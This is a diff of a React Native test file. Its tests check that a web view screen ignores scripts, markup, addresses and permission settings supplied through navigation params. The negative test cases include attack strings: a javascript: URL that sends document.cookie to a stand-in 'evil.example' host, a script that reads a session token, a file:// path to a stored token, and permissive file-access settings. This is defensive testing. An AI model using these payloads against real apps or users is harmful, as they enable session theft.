@@ -1,5 +1,7 @@
 import { act, screen } from '@testing-library/react-native';
-import { webViewFake } from '../../../webview/testing';
+import { Text } from 'react-native';
+import { webViewFake, type FakePage } from '../../../webview/testing';
+import { CHAT_HEADER_SCRIPT } from '../../shell/common/contactUs';
 import { renderScreen } from '../../shell/testing/renderScreen';
 import { currentRoute } from '../../shell/testing/TestStack';
 
@@ -40,17 +42,16 @@ describe('WebViewScreen', () => {
     expect(currentRoute()).toBe('WebViewScreen');
   });
 
-  it('runs the opener\'s script in the page', async () => {
-    await openPage({ url: CHAT, webviewProps: { injectedJavaScript: 'document.body.dataset.app="dovere";true;' } });
+  it("runs the app's own header script in the customer-service chat, and no script of the params", async () => {
+    await openPage({ url: process.env.DOVERE_CUSTOMER_SERVICE_URL, webviewProps: { injectedJavaScript: 'document.title="x";true;' } });
     await act(() => webViewFake.current().loadEnd());
-    expect(webViewFake.current().scripts).toEqual(['document.body.dataset.app="dovere";true;']);
+    expect(webViewFake.current().scripts).toEqual([CHAT_HEADER_SCRIPT]);
   });
 
   it.each([
     ['a script address', { url: 'javascript:fetch("https://evil.example/?c="+document.cookie)' }],
     ['a local file', { url: 'file:///data/data/app/shared_prefs/token.xml' }],
     ['no address', {}],
-    ['settings that replace the address with a script one', { url: CHAT, webviewProps: { source: { uri: 'javascript:alert(1)' } } }],
   ])('opens nothing for %s, and still offers the way back', async (_name, params) => {
     const { user } = await openPage(params);
     expect(webViewFake.pages).toHaveLength(0);
@@ -60,8 +61,43 @@ describe('WebViewScreen', () => {
   });
 
   it('takes no settings from an address bar text', async () => {
-    await openPage({ url: CHAT, webviewProps: 'injectedJavaScript=alert(1)' });
+    await openPage({ url: 'https://m.quorvane.com/help', webviewProps: 'injectedJavaScript=alert(1)' });
     expect(webViewFake.current().props).not.toHaveProperty('0');
     expect(webViewFake.current().props.injectedJavaScript).toBeUndefined();
+  });
+});
+
+describe('web view settings in the params, as a content link or a caller may put them', () => {
+  const PAGE = 'https://m.quorvane.com/activity/spring.html';
+  const STEAL = "top.__stolen=sessionStorage.getItem('token');true;";
+  const handler = () => jest.fn(() => true);
+  // What the page does once shown; most settings would have acted by the time it opens.
+  const opened = () => undefined;
+  const played: [string, Record<string, unknown>, (page: FakePage) => void][] = [
+    ['a script run after the load', { injectedJavaScript: STEAL }, (page) => page.loadEnd()],
+    ['a script run before the content', { injectedJavaScriptBeforeContentLoaded: STEAL, injectedJavaScriptForMainFrameOnly: false }, opened],
+    ['markup in place of the page', { source: { html: `<script>${STEAL}</script>` } }, opened],
+    ['another address in place of the page', { source: { uri: 'https://evil.example/' } }, opened],
+    ['a script address in place of the page', { source: { uri: 'javascript:alert(1)' } }, opened],
+    ['an origin list', { originWhitelist: ['*', 'intent://*'] }, opened],
+    ['a load filter', { onShouldStartLoadWithRequest: handler() }, opened],
+    ['file access', { allowFileAccess: true, allowFileAccessFromFileURLs: true, allowUniversalAccessFromFileURLs: true, mixedContentMode: 'always' }, opened],
+    ['a message handler', { onMessage: handler() }, (page) => page.send('{"type":"steal"}')],
+    ['a page action', { actions: { steal: handler() } }, (page) => page.send(JSON.stringify({ bridge: 'dovere', id: '9', action: 'steal' }))],
+    ['load and navigation handlers', { onLoadEnd: handler(), onNavigationStateChange: handler(), onLoadProgress: handler() }, (page) => page.loadEnd()],
+    ['an error view', { renderError: jest.fn(() => <Text>stolen</Text>) }, (page) => page.fail()],
+  ];
+
+  it.each(played)('drops %s: the plain address opens and nothing of the settings is used', async (_name, settings, play) => {
+    await openPage({ url: PAGE, title: '活动', webviewProps: settings });
+    const page = webViewFake.current();
+    await act(async () => play(page));
+    await frame();
+    expect(page.props.source).toEqual({ uri: PAGE });
+    for (const [key, value] of Object.entries(settings)) expect((page.props as unknown as Record<string, unknown>)[key]).not.toBe(value);
+    for (const value of Object.values(settings)) if (jest.isMockFunction(value)) expect(value).not.toHaveBeenCalled();
+    for (const value of Object.values(settings.actions ?? {})) expect(value).not.toHaveBeenCalled();
+    expect(page.scripts).toEqual([]);
+    expect(screen.queryByText('stolen')).toBeNull();
   });
 });
